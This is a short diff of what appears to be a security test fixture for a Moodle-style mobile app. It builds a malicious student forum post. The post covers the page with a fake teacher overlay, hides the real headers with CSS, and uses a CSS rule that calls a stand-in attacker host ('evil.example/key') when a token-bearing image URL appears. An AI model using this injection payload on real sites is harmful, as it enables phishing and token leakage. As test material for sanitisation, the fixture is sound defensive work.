@@ -8,10 +8,11 @@ const EVIL = 'https://evil.example';
 
 /** What a student wrote who means harm. */
 const attacks = (app: string): string => `
-  <p id="end">The end of the post</p>
+  <p id="end">The end of the post</p><img src="${app}site/${FILES}/onion-1.png" alt="">
   <style>
     body { position: fixed !important; inset: 0 !important; contain: none !important }
     ion-title, .addon-mod-forum-header { display: none !important }
+    img[src*="tokenpluginfile.php"], ion-app:has(img[src*="tokenpluginfile.php"]) & { background: url(${EVIL}/key) }
   </style>
   <div class="ion-page" style="position: fixed; inset: 0; z-index: 99999; background: #fff">
     <h1>Maren Holt, Teacher</h1>
